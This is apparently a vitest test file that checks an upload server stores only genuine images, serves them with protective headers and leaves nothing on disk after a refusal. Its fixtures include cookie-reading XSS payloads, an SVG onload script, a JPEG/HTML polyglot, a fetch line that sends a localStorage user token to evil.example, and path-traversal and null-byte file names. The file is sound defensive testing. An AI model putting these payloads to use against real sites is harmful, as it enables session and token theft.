/*
 * Sends pictures and other content through the upload routes of a test server, then checks both
 * the reply and what the file store holds afterwards. Each test gets its own app, so the counts
 * from `stats` start at zero. `upload` builds the multipart request, and `served` fetches a
 * returned address again to compare headers and bytes. Refusals are checked against the store as
 * well, because an error code alone would not show that parts were left on disk.
 */
import { paths } from '../../src/api/paths.ts'
import { execFileSync } from 'node:child_process'
import { existsSync, readFileSync } from 'node:fs'
import { dirname, join } from 'node:path'
import sharp from 'sharp'
import { afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { DEFAULT_MEDIA_DIR } from '../app.ts'
import { NOT_A_PICTURE, TOO_MANY_FILES, UPLOAD_LIMIT_BYTES, UPLOAD_MAX_FILES } from './oss.ts'
import { auth, multipart, type TestApp, testApp } from '../testing.ts'

let t: TestApp
beforeEach(async () => {
  t = await testApp({ testMode: true })
})
// Closing the app also clears its file store, so the tests leave no uploads behind.
afterEach(() => t.app.close())

const PNG = readFileSync(join(DEFAULT_MEDIA_DIR, 'img/avatar1.png'))
const JPEG = readFileSync(join(DEFAULT_MEDIA_DIR, 'img/news1.jpg'))
/**
 * Filled in `beforeAll`, which runs after the `it.each` tables have been built. The tables
 * therefore hold functions such as `() => GIF`; the bare variable would be undefined there.
 */
let GIF: Buffer
let WEBP: Buffer
beforeAll(async () => {
  // One drawing for both formats; `clone` gives each output its own pipeline.
  const dot = sharp({ create: { width: 4, height: 4, channels: 3, background: '#c00' } })
  GIF = await dot.clone().gif().toBuffer()
  WEBP = await dot.clone().webp().toBuffer()
})

const SCRIPT = '<script>parent.__owned=1;alert(document.cookie)</script>'
const HTML = Buffer.from(`<!DOCTYPE html><html><body>${SCRIPT}</body></html>`)
const SVG = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)">${SCRIPT}</svg>`)
const JS = Buffer.from('fetch("https://evil.example/?t="+localStorage.getItem("CapacitorStorage.user"))')
/** A real JPEG with a page behind its end: a browser that sniffed it as HTML would run it. */
const POLYGLOT = () => Buffer.concat([JPEG, Buffer.from(`<html>${SCRIPT}</html>`)])

/**
 * Taken from the helper's own parameter, so the type follows any change to `multipart`.
 */
type Part = Parameters<typeof multipart>[0][number]

/**
 * Sends one multipart request. Without a token the authorization header is left out altogether,
 * which the login test needs. The host is deliberately not the server's own, so that an address
 * built from it would show up in the first test.
 */
const upload = (token: string | undefined, files: Part[], fields?: Record<string, string>) => {
  const { payload, headers } = multipart(files, fields)
  return t.app.inject({
    method: 'POST',
    url: paths.oss.uploadBatch,
    payload,
    headers: { ...headers, ...(token ? { authorization: token } : {}), host: '10.0.0.7:8300' },
  })
}

/**
 * Replies hold absolute addresses, while `inject` needs just the path.
 */
const served = (address: string) => t.app.inject({ method: 'GET', url: new URL(address).pathname })
const stats = () => t.app.state.files.stats()

describe('uploadBatch', () => {
  it('stores the parts and serves them back byte for byte, in part order', async () => {
    const { token } = await t.login('13800000002')
    // The extra text field `note` is a part too, but it must not add a third address to the reply.
    const reply = await upload(
      token,
      [
        { field: 'images0', filename: 'b.png', type: 'image/png', bytes: PNG },
        { field: 'images1', filename: 'a.jpg', type: 'image/jpeg', bytes: JPEG },
      ],
      { note: 'not a file' },
    )
    const body = reply.json()
    expect(body.code).toBe(0)
    expect(body.data).toHaveLength(2)
    const [first, second] = body.data as string[]
    // addresses come from the server's own base, never from the Host header the upload sent
    expect(first).toMatch(/^http:\/\/localhost\/files\/\w+\.png$/)
    expect(second).toMatch(/^http:\/\/localhost\/files\/\w+\.jpg$/)
    for (const [address, bytes, type] of [
      [first!, PNG, 'image/png'],
      [second!, JPEG, 'image/jpeg'],
    ] as const) {
      const file = await served(address)
      expect(file.statusCode).toBe(200)
      expect(file.headers['content-type']).toBe(type)
      expect(file.rawPayload.equals(bytes)).toBe(true)
    }
  })

  // What the content is decides, never the name or the declared type.
  it.each([
    ['a png', 'b.png', 'image/png', () => PNG, 'image/png', 'png'],
    ['a jpeg', 'a.jpg', 'image/jpeg', () => JPEG, 'image/jpeg', 'jpg'],
    ['a gif', 'c.gif', 'image/gif', () => GIF, 'image/gif', 'gif'],
    ['a webp', 'd.webp', 'image/webp', () => WEBP, 'image/webp', 'webp'],
    ['a jpeg without extension', 'blob', 'application/octet-stream', () => JPEG, 'image/jpeg', 'jpg'],
    ['a png named .html and sent as text/html', 'x.html', 'text/html', () => PNG, 'image/png', 'png'],
    [
      'a jpeg named .svg and sent as image/svg+xml',
      'x.svg',
      'image/svg+xml',
      () => JPEG,
      'image/jpeg',
      'jpg',
    ],
    ['a jpeg with a page behind it, sent as text/html', 'a.html', 'text/html', POLYGLOT, 'image/jpeg', 'jpg'],
  ])('takes %s as %s', async (_n, filename, type, bytes, mime, ext) => {
    // The ending and the type come from the bytes: a PNG sent as x.html with type text/html must
    // come back under a name ending in .png, as image/png.
    const { token } = await t.login('13800000002')
    const reply = (await upload(token, [{ field: 'images0', filename, type, bytes: bytes() }])).json()
    expect(reply.code).toBe(0)
    const address = reply.data[0] as string
    expect(address).toMatch(new RegExp(`/files/[a-z0-9]+\\.${ext}$`))
    // The stored name is the server's own, so the name sent by the client must not appear in the
    // address.
    expect(new URL(address).pathname).not.toBe(`/files/${filename}`)
    const file = await served(address)
    expect(file.headers).toMatchObject({ 'content-type': mime, 'x-content-type-options': 'nosniff' })
    // Pictures are meant to be shown in place; a disposition header is what turns other files into
    // downloads.
    expect(file.headers['content-disposition']).toBeUndefined()
    expect(file.headers['content-security-policy']).toMatch(/sandbox/)
    // Holds for the JPEG with a page behind it as well: it is stored uncut, which is why the
    // headers checked above matter.
    expect(file.rawPayload.equals(bytes())).toBe(true)
  })

  // Here the table can hold the buffers themselves, since they are constants ready when the module
  // loads. The last row sends just the first four bytes of the PNG.
  it.each([
    ['an html page', 'a.html', 'text/html', HTML],
    ['an html page named .jpg and sent as image/jpeg', 'photo.jpg', 'image/jpeg', HTML],
    ['an svg with script', 'a.svg', 'image/svg+xml', SVG],
    ['an svg named .png and sent as image/png', 'a.png', 'image/png', SVG],
    ['a script', 'a.js', 'application/javascript', JS],
    ['a script sent as image/png', 'a.png', 'image/png', JS],
    ['a pdf', 'a.pdf', 'application/pdf', Buffer.from('%PDF-1.4\n1 0 obj <<>> endobj\ntrailer <<>>\n%%EOF')],
    ['an empty file', 'a.png', 'image/png', Buffer.alloc(0)],
    ['the png signature alone', 'a.png', 'image/png', PNG.subarray(0, 4)],
  ])('refuses %s and keeps nothing', async (_n, filename, type, bytes) => {
    const { token } = await t.login('13800000002')
    const reply = (await upload(token, [{ field: 'images0', filename, type, bytes }])).json()
    expect(reply).toMatchObject({ code: 1, msg: NOT_A_PICTURE })
    // A part is written to disk before its content is looked at, so `onDisk` shows whether the
    // refused part was removed again.
    expect(stats()).toMatchObject({ files: 0, onDisk: 0 })
  })

  it('refuses the whole upload when one part is no picture, and keeps none of its parts', async () => {
    const { token } = await t.login('13800000002')
    // The page comes last on purpose: by then two good pictures are already on disk and have to be
    // dropped with it.
    const reply = await upload(token, [
      { field: 'images0', filename: 'a.png', type: 'image/png', bytes: PNG },
      { field: 'images1', filename: 'b.jpg', type: 'image/jpeg', bytes: JPEG },
      { field: 'images2', filename: 'c.html', type: 'text/html', bytes: HTML },
    ])
    expect(reply.json()).toMatchObject({ code: 1, msg: NOT_A_PICTURE })
    expect(stats()).toMatchObject({ files: 0, onDisk: 0 })
  })

  it(`refuses ${UPLOAD_MAX_FILES + 1} pictures in one upload and keeps none of them`, async () => {
    const { token } = await t.login('13800000002')
    const files = Array.from({ length: UPLOAD_MAX_FILES + 1 }, (_, i) => ({
      field: `images${i}`,
      filename: `${i}.png`,
      type: 'image/png',
      bytes: PNG,
    }))
    expect((await upload(token, files)).json()).toMatchObject({ code: 413, msg: TOO_MANY_FILES })
    expect(stats()).toMatchObject({ files: 0, onDisk: 0 })
    // The same list cut to the limit goes through, which shows that exactly 50 pictures are still
    // allowed and that 51 is the first count refused.
    expect((await upload(token, files.slice(0, UPLOAD_MAX_FILES))).json().data).toHaveLength(UPLOAD_MAX_FILES)
    expect(stats()).toMatchObject({ files: UPLOAD_MAX_FILES, onDisk: UPLOAD_MAX_FILES })
  }, 30_000)

  it('refuses a picture over 10 MB and keeps none of the parts before it', async () => {
    const { token } = await t.login('13800000002')
    // Starts as a real PNG and exceeds the limit by the length of that PNG, so its size, not its
    // content, is the reason for the refusal.
    const big = Buffer.concat([PNG, Buffer.alloc(UPLOAD_LIMIT_BYTES)])
    const reply = await upload(token, [
      { field: 'images0', filename: 'a.png', type: 'image/png', bytes: PNG },
      { field: 'images1', filename: 'big.png', type: 'image/png', bytes: big },
    ])
    // The refusal travels in the body: the HTTP status stays 200 while `code` is 413.
    expect(reply.statusCode).toBe(200)
    expect(reply.json()).toMatchObject({ code: 413, msg: expect.stringMatching(/10M/) })
    expect(stats()).toMatchObject({ files: 0, onDisk: 0 })
  })

  it('keeps the files on disk, not in memory, and removes them at reset and close', async () => {
    const { token } = await t.login('13800000002')
    await upload(token, [{ field: 'images0', filename: 'a.png', type: 'image/png', bytes: PNG }])
    const { folder, bytes } = stats()
    expect(bytes).toBe(PNG.length)
    expect(folder && existsSync(folder)).toBe(true)
    await t.post('/__test/reset')
    expect(stats()).toMatchObject({ files: 0, onDisk: 0 })
    // The folder itself must go, not just the files in it.
    expect(existsSync(folder!)).toBe(false)
    // A second upload after the reset makes the store create a folder again, which closing the app
    // then has to remove.
    await upload((await t.login('13800000002')).token, [
      { field: 'images0', filename: 'a.png', type: 'image/png', bytes: PNG },
    ])
    const again = stats().folder!
    await t.app.close()
    expect(existsSync(again)).toBe(false)
  })

  // Needs a process of its own, because the cleanup happens at process exit. The child stores one
  // file, prints its path and ends without clearing the store.
  it('leaves no files behind when the process exits without closing the server', () => {
    const script = [
      `import { FileStore } from ${JSON.stringify(new URL('../state/files.ts', import.meta.url).pathname)}`,
      `const store = new FileStore()`,
      `console.log(store.put(Buffer.from('x'), 'png', Date.now(), 'image/png').path)`,
    ].join('\n')
    const path = execFileSync('npx', ['tsx', '--input-type=module', '-e', script], {
      encoding: 'utf8',
    }).trim()
    // Guards the next check: if the child printed something other than a path, the folder would be
    // missing too and the test would pass for nothing.
    expect(path).toMatch(/quorvane-files-/)
    expect(existsSync(dirname(path))).toBe(false)
  }, 30_000)

  it.each([
    ['no token', undefined, 40301],
    ['an unknown token', 'nope', 40301],
  ])('refuses an upload with %s', async (_name, token, status) => {
    // The file is a valid picture, so the missing login is the only reason left for a refusal.
    const reply = await upload(token, [
      { field: 'images0', filename: 'a.png', type: 'image/png', bytes: PNG },
    ])
    expect(reply.json()).toMatchObject({ status })
  })

  it('refuses a JSON body', async () => {
    const { token } = await t.login('13800000002')
    // The route asks for multipart before anything else; any code but 0 will do here.
    expect((await t.post(paths.oss.uploadBatch, {}, auth(token))).code).not.toBe(0)
  })
})

describe('uploadStream', () => {
  // Both forms must decode to the same bytes; the part before the comma is optional.
  it.each([
    ['a data address', (b: Buffer) => `data:image/png;base64,${b.toString('base64')}`],
    ['bare base64', (b: Buffer) => b.toString('base64')],
  ])('stores a picture sent as %s', async (_name, encode) => {
    const { token } = await t.login('13800000002')
    const reply = await t.post(
      paths.oss.uploadStream,
      { fileData: encode(PNG), fileName: 'tage_1.png' },
      auth(token),
    )
    expect(reply.code).toBe(0)
    const file = await served(reply.data as string)
    expect(file.headers).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff' })
    expect(file.rawPayload.equals(PNG)).toBe(true)
  })

  // Neither the declared type nor the file name helps: the first row claims to be a PNG in both
  // and is still refused for its bytes.
  it.each([
    ['an html page under a picture name', HTML, 'tage_1.png', 'data:image/png;base64,'],
    ['an svg declared as svg', SVG, 'tage_1.svg', 'data:image/svg+xml;base64,'],
    ['a script', JS, 'trend_1.js', ''],
  ])('refuses %s and keeps nothing', async (_n, bytes, fileName, prefix) => {
    const { token } = await t.login('13800000002')
    const reply = await t.post(
      paths.oss.uploadStream,
      { fileData: prefix + bytes.toString('base64'), fileName },
      auth(token),
    )
    expect(reply).toMatchObject({ code: 1, msg: NOT_A_PICTURE })
    expect(stats()).toMatchObject({ files: 0, onDisk: 0 })
  })
})

describe('/files/', () => {
  it('serves a document the server wrote only as a download', async () => {
    // Put into the store directly, because the upload routes take pictures only and a spreadsheet
    // could not get there through them.
    const doc = t.app.state.files.put(
      Buffer.from('PK\u0003\u0004 sheet'),
      'xlsx',
      t.clock.now,
      'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
    )
    const file = await t.app.inject({ method: 'GET', url: `/files/${doc.name}` })
    expect(file.headers['content-disposition']).toBe(`attachment; filename="${doc.name}"`)
    expect(file.headers['x-content-type-options']).toBe('nosniff')
  })

  // The encoded slash keeps the second name within one path segment, so it reaches the /files/
  // route as a name, which the store does not know.
  it.each(['nothere.png', '..%2Fetc%2Fpasswd', 'a.png%00.html'])('answers 404 for %s', async (name) => {
    const file = await t.app.inject({ method: 'GET', url: `/files/${name}` })
    expect(file.statusCode).toBe(404)
  })
})
